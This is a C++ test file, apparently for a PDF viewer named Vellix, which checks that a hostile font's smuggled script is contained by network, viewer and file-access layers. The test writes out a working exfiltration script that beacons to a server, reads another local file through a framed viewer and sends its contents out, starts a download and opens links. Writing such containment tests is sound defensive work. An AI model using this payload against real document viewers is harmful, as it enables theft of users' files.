// A document that a stranger sends the user, opened as the user opens it,
// with no click: its font smuggles a script into the engine's viewer. The
// script tries to reach a server of the test's own, to read another of the
// user's files through a frame of that file's URL and the viewer's message,
// to start a download and to open a link. Three layers each stop it alone: no web view
// reaches the network, the viewer runs no code of the document's, and a
// window reads only the file it shows. The tests' own program switches the
// other two off to show each one holding by itself. The document arrives
// either as the program's first, or by a later launch, which the window made
// ahead of it shows through the viewer it had started before.
#include <gtest/gtest.h>

#include <chrono>
#include <optional>
#include <string>
#include <tuple>
#include <vector>

#include "hostile_font_pdf.hpp"
#include "loopback_listener.hpp"
#include "paths.hpp"
#include "process.hpp"
#include "recording_desktop.hpp"
#include "trace.hpp"
#include "x11.hpp"

namespace {

using namespace std::chrono_literals;
using support::Pixel;

// What the script paints in the viewer's frame as it goes: that it ran, that
// it read the other file, and that all its tries are over.
constexpr Pixel kRan{255, 255, 0};
constexpr Pixel kCanaryRead{255, 128, 0};
constexpr Pixel kDone{128, 0, 255};

constexpr const char* kCanaryText = "kanarya-7395";

std::string quoted(const std::string& text) {
  return "'" + text + "'";
}

// ASCII only, as the font's matrix carries it byte for byte.
std::string attack_script(const std::string& server, const std::string& canary_path) {
  return "const server = " + quoted(server) + ";\n" + support::kMarkScript +
         "mark('rgb(255,255,0)', 0);\n"
         "const settle = (promise) => promise.then(() => 'reached', () => 'refused');\n"
         "const image = (url) => new Promise((done) => {\n"
         "  const img = new Image(); img.onload = img.onerror = () => done(); img.src = url; });\n"
         "const socket = (url) => new Promise((done) => {\n"
         "  try { const ws = new WebSocket(url); ws.onopen = ws.onerror = ws.onclose = () => done(); }\n"
         "  catch (e) { done(); } });\n"
         "const tries = [settle(fetch(server + '/fetch')),\n"
         "    settle(fetch(server + '/post', { method: 'POST', body: 'post' })),\n"
         "    image(server + '/image'), socket(server.replace('http:', 'ws:') + '/socket')];\n"
         // The other file, read straight from its URL, and framed: were it
         // served, the engine would show it through a viewer of the same
         // origin as this one, whose message hands over its bytes.
         "const canaryUrl = 'app-file://localhost/' + encodeURIComponent(" + quoted(canary_path) + ");\n"
         "const direct = fetch(canaryUrl).then((r) => (r.ok ? r.text() : null), () => null);\n"
         "const framed = new Promise((done) => {\n"
         "  const frame = document.createElement('iframe');\n"
         "  let hooked = false;\n"
         "  const look = (left) => {\n"
         "    try {\n"
         "      const inner = frame.contentWindow.frames[0];\n"
         "      if (!hooked && inner && String(inner.location.href).startsWith('webkit-pdfjs-viewer:')) {\n"
         "        hooked = true;\n"
         "        inner.addEventListener('message', (event) => {\n"
         "          const data = event.data && event.data.data;\n"
         "          const text = data ? String.fromCharCode.apply(null, new Uint8Array(data)) : '';\n"
         "          if (text.includes('" + kCanaryText + "')) done(text);\n"
         "        }, true);\n"
         "      }\n"
         "    } catch (e) {}\n"
         "    if (left > 0) setTimeout(() => look(left - 1), 10); else done(null);\n"
         "  };\n"
         "  frame.src = canaryUrl;\n"
         "  document.body.appendChild(frame);\n"
         "  look(500);\n"
         "});\n"
         "const canary = Promise.all([direct, framed]).then(([read, shown]) => read ?? shown);\n"
         "const download = document.createElement('a');\n"
         "download.href = URL.createObjectURL(new Blob(['planted']));\n"
         "download.download = 'planted.txt';\n"
         "document.body.appendChild(download);\n"
         "download.click();\n"

         // Links, clicked once the download has long begun, which a
         // navigation of the same frame would cancel.
         "canary.then(async (text) => {\n"
         "  for (const target of ['_top', '_blank', 'named', '']) {\n"
         "    const link = document.createElement('a');\n"
         "    link.href = server + '/link' + target;\n"
         "    if (target) link.target = target;\n"
         "    document.body.appendChild(link);\n"
         "    link.click();\n"
         "  }\n"
         "  try { window.open(server + '/open'); } catch (e) {}\n"
         "  try { top.location = server + '/top'; } catch (e) {}\n"
         "  if (text !== null) {\n"
         "    mark('rgb(255,128,0)', 120);\n"
         "    await settle(fetch(server + '/canary', { method: 'POST', body: text }));\n"
         "    await image(server + '/canary?' + encodeURIComponent(text));\n"
         "  }\n"
         "  await Promise.all(tries);\n"
         "  mark('rgb(128,0,255)', 240);\n"
         "});\n";
}

enum class Reaches { kNothing, kNoCanary, kCanary };

struct Layers {
  const char* name;
  const char* switches;  // null: the program as users run it
  bool script_runs;
  Reaches server_gets;
};

void PrintTo(const Layers& c, std::ostream* out) { *out << c.name; }

enum class Arrival { kFirst, kLater };

void PrintTo(Arrival arrival, std::ostream* out) { *out << (arrival == Arrival::kLater ? "a later launch" : "first"); }

class ContainedViewer : public ::testing::TestWithParam<std::tuple<Layers, Arrival>> {
 protected:
  support::Display display;
  support::TempDir dir;
  support::LoopbackListener listener;
  support::RecordingDesktop desktop;
};

TEST_P(ContainedViewer, AHostileFontReachesNothingAndThePageStillDraws) {
  const auto& [c, arrival] = GetParam();
  const bool later = arrival == Arrival::kLater;
  const std::string canary = dir.write("kanarya.txt", kCanaryText);
  const std::string pdf = dir.write("brosur.pdf", support::hostile_font_pdf(attack_script(listener.address(), canary)));
  std::vector<std::pair<std::string, std::string>> env = desktop.env();
  // A later launch waits for the window made ahead, which the trace tells.
  const bool switched = c.switches != nullptr || later;
  if (switched) env.emplace_back("VELLIX_TEST_SWITCHES", c.switches != nullptr ? std::string(c.switches) + ",trace" : "trace");
  const std::string binary = switched ? support::switched_vellix_binary() : support::vellix_binary();
  support::Process vellix({{binary, later ? support::make_sample_pdf(dir, "ilk.pdf") : pdf}, env, {}});
  if (later) {
    ASSERT_TRUE(support::await_events(vellix, "file load held for ahead-0")) << vellix.standard_error();
    support::Process launch({{binary, pdf}, env, {}});
    ASSERT_EQ(launch.wait_for_exit(30s), 0) << launch.standard_error();
  }

  ASSERT_TRUE(support::await_window_titled(display, "brosur.pdf — Vellix")) << vellix.standard_error();
  std::vector<support::WindowInfo> windows;
  const std::vector<support::WindowInfo> before = display.all_windows();
  auto shows = [&](Pixel colour) { return display.capture(windows[0]).count(colour, 8) > 2000; };
  // The sign that every try is over: the page drawn with the sane font's
  // glyph, drawn in the same pass that would have run the smuggled code, or
  // the script's own last mark once it has tried everything, and the refused
  // download told.
  ASSERT_TRUE(support::wait_until(
      [&] {
        windows = display.windows_titled("brosur.pdf — Vellix");
        return !windows.empty() && shows(support::kSampleColour) && shows(support::kGlyphBlue) &&
               (!c.script_runs || shows(kDone));
      },
      40s))
      << vellix.standard_error();
  if (c.script_runs) {
    EXPECT_TRUE(support::await_events(vellix, "download refused")) << vellix.standard_error();
  }

  EXPECT_EQ(shows(kRan), c.script_runs);
  EXPECT_EQ(shows(support::kSmugglerGreen), c.script_runs) << "the glyphs were compiled into code";
  const bool canary_read = shows(kCanaryRead);
  const std::string received = listener.received();
  const bool canary_sent = received.find(kCanaryText) != std::string::npos;
  switch (c.server_gets) {
    case Reaches::kNothing:
      EXPECT_TRUE(listener.requests().empty()) << received;
      break;
    case Reaches::kNoCanary:
      EXPECT_FALSE(canary_read);
      EXPECT_FALSE(canary_sent) << received;
      break;
    case Reaches::kCanary:
      EXPECT_TRUE(canary_read);
      EXPECT_TRUE(canary_sent) << received;
      break;
  }
  // No program of the desktop started, no dialog (the save dialog included),
  // and still one window.
  EXPECT_TRUE(desktop.started().empty()) << desktop.started().front();
  EXPECT_EQ(display.all_windows().size(), before.size());
  EXPECT_EQ(display.windows_titled("brosur.pdf — Vellix").size(), 1u);
  if (later) {
    EXPECT_EQ(support::count_events(vellix, "held file load given to pdf-1"), 1u) << vellix.standard_error();
  }
}

INSTANTIATE_TEST_SUITE_P(
    Layers, ContainedViewer,
    ::testing::Combine(::testing::Values(
        Layers{"All", nullptr, false, Reaches::kNothing},
        Layers{"NetworkClosedAlone", "viewer-unguarded,files-ungranted", true, Reaches::kNothing},
        Layers{"ViewerGuardedAlone", "network-open,files-ungranted", false, Reaches::kNothing},
        // With the network open and the document's script running, its
        // beacons get out; the grant keeps the other file from it.
        Layers{"FilesGrantedAlone", "network-open,viewer-unguarded", true, Reaches::kNoCanary},
        // The control: with no layer, the chain works end to end.
        Layers{"None", "network-open,viewer-unguarded,files-ungranted", true, Reaches::kCanary}),
                       ::testing::Values(Arrival::kFirst, Arrival::kLater)),
    [](const auto& test) {
      return std::string(std::get<0>(test.param).name) +
             (std::get<1>(test.param) == Arrival::kLater ? "ByALaterLaunch" : "");
    });

}  // namespace
